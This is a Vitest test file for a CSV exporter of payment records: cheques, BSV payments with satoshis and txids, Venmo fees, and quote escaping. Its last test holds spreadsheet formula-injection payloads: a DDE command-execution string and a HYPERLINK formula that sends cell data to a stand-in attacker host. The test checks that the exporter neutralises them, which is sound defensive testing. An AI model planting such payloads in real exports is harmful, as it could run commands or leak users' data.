import { describe, expect, it } from "vitest";
import type { Payment } from "../../../lib/model";
import { paymentsCsv } from "./paymentsCsv";

const HEADER = '"date","direction","method","counterparty","invoice","tank","usd","fee_usd","sats","usd_per_bsv_at_time","txid","note"';

function payment(fields: Partial<Payment>): Payment {
  return { id: "p", at: "2026-08-27T15:00:00.000Z", direction: "in", method: "cash", counterparty: "Dana", usdAtTime: 10, ...fields };
}

describe("paymentsCsv", () => {
  it("writes a check received without a fee", () => {
    const csv = paymentsCsv([payment({ method: "cheque", usdAtTime: 120, invoiceNumber: "AB-1", tankRef: "Tank 01" })]);
    expect(csv).toBe(`${HEADER}\r\n"2026-08-27","received","cheque","Dana","AB-1","Tank 01","120.00","","","","",""`);
  });

  it("writes a BSV payment with its satoshis, rate and txid, and a fee of 0 as 0.00", () => {
    const csv = paymentsCsv([
      payment({ method: "bsv", usdAtTime: 113.05, feeUsd: 0, sats: 215867693, usdPerBsvAtTime: 52.37, txid: "ab12", note: "n" }),
    ]);
    expect(csv.split("\r\n")[1]).toBe('"2026-08-27","received","bsv","Dana","","","113.05","0.00","215867693","52.37","ab12","n"');
  });

  it("writes a payment sent as paid out, with its fee", () => {
    const csv = paymentsCsv([payment({ direction: "out", method: "venmo", usdAtTime: 40.5, feeUsd: 1.5 })]);
    expect(csv.split("\r\n")[1]).toBe('"2026-08-27","paid out","venmo","Dana","","","40.50","1.50","","","",""');
  });

  it("doubles a quote inside a field and keeps the list order, with no line end after the last row", () => {
    const csv = paymentsCsv([payment({ counterparty: 'The "Reef" Co' }), payment({ at: "2026-08-26T01:30:00.000Z" })]);
    const rows = csv.split("\r\n");
    expect(rows).toHaveLength(3);
    expect(rows[1]).toContain('"The ""Reef"" Co"');
    expect(rows[2]?.startsWith('"2026-08-26"')).toBe(true);
    expect(csv.endsWith("\r\n")).toBe(false);
  });

  it("is the header alone without payments", () => {
    expect(paymentsCsv([])).toBe(HEADER);
  });

  it("writes typed text that a spreadsheet would run after an apostrophe, and a negative fee as a number", () => {
    const csv = paymentsCsv([payment({ counterparty: "=cmd|' /C calc'!A0", usdAtTime: 12, feeUsd: -1.5, note: '=HYPERLINK("http://evil.example/?d="&A1,"click")' })]);
    expect(csv.split("\r\n")[1]).toBe(
      `"2026-08-27","received","cash","'=cmd|' /C calc'!A0","","","12.00","-1.50","","","","'=HYPERLINK(""http://evil.example/?d=""&A1,""click"")"`,
    );
  });
});
